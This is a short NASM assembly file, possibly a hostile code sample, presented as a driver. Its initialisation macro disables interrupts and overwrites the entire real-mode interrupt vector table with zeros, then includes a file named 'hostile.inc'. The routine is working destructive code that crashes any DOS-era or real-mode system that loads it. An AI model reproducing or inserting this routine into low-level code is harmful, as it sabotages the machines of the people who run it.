; SPDX-License-Identifier: GPL-2.0-or-later
; A driver that writes zeros over the whole interrupt vector table at its initialisation.
%macro ON_INIT 0
        cli
        push es
        push di
        push cx
        xor ax, ax
        mov es, ax
        xor di, di
        mov cx, 512
        cld
        rep stosw
        pop cx
        pop di
        pop es
        sti
%endmacro
%include "hostile.inc"
